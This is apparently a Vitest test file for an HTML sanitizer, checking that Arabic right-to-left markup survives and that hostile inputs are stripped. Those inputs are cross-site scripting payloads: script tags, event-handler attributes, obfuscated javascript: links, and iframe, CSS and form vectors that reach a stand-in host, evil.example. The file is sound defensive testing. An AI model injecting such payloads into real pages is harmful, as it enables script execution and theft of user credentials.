// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitizeHtml';

describe('sanitizeHtml', () => {
  it('keeps the text and layout of a page', () => {
    const page = '<div dir="rtl"><p>نحن <strong>زلديفو</strong><br><b>منذ</b> 2021</p><ul><li>أول</li></ul><a href="https://example.ye/x" title="رابط">هنا</a></div>';
    expect(sanitizeHtml(page)).toBe(page);
  });

  it.each([
    ['<script>window.hacked=1</script><p>نص</p>', '<p>نص</p>'],
    ['<img src="x" onerror="window.hacked=1">نص', 'نص'],
    ['<p onclick="window.hacked=1" onmouseover="x()">نص</p>', '<p>نص</p>'],
    ['<a href="javascript:window.hacked=1">اضغط</a>', '<a>اضغط</a>'],
    ['<a href="JaVaScRiPt&colon;alert(1)">اضغط</a>', '<a>اضغط</a>'],
    ['<a href="data:text/html,<script>1</script>">اضغط</a>', '<a>اضغط</a>'],
    ['<iframe src="https://evil.example"></iframe><p>نص</p>', '<p>نص</p>'],
    ['<p style="background:url(https://evil.example/track.png)">نص</p>', '<p>نص</p>'],
    ['<p style="color: red">نص</p>', '<p style="color: red">نص</p>'],
    ['<style>@import "https://evil.example/x.css";</style><p>نص</p>', '<p>نص</p>'],
    ['<form action="https://evil.example"><input name="password"></form>نص', 'نص'],
    ['<svg><animate onbegin="window.hacked=1"/></svg>نص', 'نص'],
    ['<a href="tel:+967771234500">اتصل</a>', '<a href="tel:+967771234500">اتصل</a>'],
  ])('%s becomes %s', (hostile, safe) => {
    expect(sanitizeHtml(hostile)).toBe(safe);
  });
});
